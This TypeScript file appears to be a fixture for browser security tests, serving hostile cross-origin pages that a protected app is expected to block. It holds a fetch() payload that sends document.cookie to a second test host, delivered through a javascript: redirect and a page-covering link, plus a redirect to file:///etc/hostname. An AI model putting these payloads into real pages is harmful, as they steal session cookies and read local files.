/**
 * Pages where content that is not the home site tries to act as it: another origin's
 * redirect to `javascript:`, frames that open windows, embed social pages, were delegated
 * permissions or navigate themselves, and a redirect to `file:`. All under /foreign/.
 */
import { escapeHtml, layout, type SiteLinks, type SiteRole } from './pages.ts';

export interface ForeignResponse {
  status: number;
  body: string;
  headers?: Record<string, string>;
}

/** The path a leaked script would call on the second site; no page ever should. */
export const leakPath = '/foreign/leak';

/** URLs of the embeds: each contains a host that the external-link rules match. */
export function embedUrls(links: SiteLinks): string[] {
  return [
    `${links.frameUrl ?? links.secondUrl}foreign/embed?href=https://www.facebook.com/plugins/page.php`,
    `${links.frameUrl ?? links.secondUrl}foreign/embed?badge=https://play.google.com/store/apps/details`,
    `${links.frameUrl ?? links.secondUrl}foreign/embed?post=https://www.instagram.com/p/galtrivane/`,
  ];
}

const page = (role: SiteRole, title: string, body: string): ForeignResponse => ({
  status: 200,
  body: layout(role, title, body),
});

const frame = (id: string, src: string, extra = ''): string =>
  `<iframe id="${id}" src="${escapeHtml(src)}" style="width:90%;height:120px;border:0"${extra}></iframe>`;

export function foreignResponse(
  role: SiteRole,
  path: string,
  links: SiteLinks,
): ForeignResponse | null {
  const second = links.frameUrl ?? links.secondUrl;
  const leak = (from: string): string =>
    `fetch('${second}${leakPath.slice(1)}?from=${from}&'+document.cookie)`;
  if (role === 'home') {
    switch (path) {
      case '/foreign/redirect-link':
        return page(
          role,
          'A link to a redirect to script',
          `<a id="to-script" href="${escapeHtml(second)}foreign/to-javascript">Another site</a>`,
        );
      case '/foreign/new-window-frame':
        return page(
          role,
          'A frame opening a script window',
          frame(
            'frame',
            `${second}foreign/new-window-script`,
            ' style="width:100%;height:300px;border:0"',
          ),
        );
      case '/foreign/embeds':
        return page(
          role,
          'Embeds',
          embedUrls(links)
            .map((url, index) => frame(`embed-${index}`, url))
            .join('\n'),
        );
      case '/foreign/delegated':
        return page(
          role,
          'Delegated permissions',
          frame('media', `${second}media`, ' allow="camera; microphone"') +
            frame('geo', `${second}geo`, ' allow="geolocation"'),
        );
      case '/foreign/self-navigating':
        return page(
          role,
          'Frames that navigate themselves',
          frame('mail', `${second}foreign/to-mailto`) + frame('file', `${second}foreign/to-file`),
        );
      case '/foreign/to-file':
        return { status: 302, body: '', headers: { location: 'file:///etc/hostname' } };
      default:
        return null;
    }
  }
  switch (path) {
    case '/foreign/to-javascript':
      return { status: 302, body: '', headers: { location: `javascript:${leak('redirect')}` } };
    case '/foreign/new-window-script':
      // The link covers the whole frame, so that a click anywhere on the frame follows it.
      return {
        status: 200,
        body: `<!DOCTYPE html><html><head><script src="/demo.js"></script></head><body style="margin:0"><a id="open" target="_blank" style="position:fixed;inset:0;background:#123" href="javascript:${escapeHtml(leak('new-window'))}">Open</a></body></html>`,
      };
    case '/foreign/embed':
      return page(role, 'An embed', '<p>embedded</p>');
    case '/foreign/to-mailto':
      return page(role, 'To mail', `<script>location = 'mailto:frame@galtrivane.test'</script>`);
    case '/foreign/to-file':
      return page(role, 'To a file', `<script>location = '/foreign/attachment'</script>`);
    case '/foreign/attachment':
      return {
        status: 200,
        body: 'not for you\n',
        headers: {
          'content-type': 'application/octet-stream',
          'content-disposition': 'attachment; filename="frame-file.bin"',
        },
      };
    case leakPath:
      return { status: 204, body: '' };
    default:
      return null;
  }
}
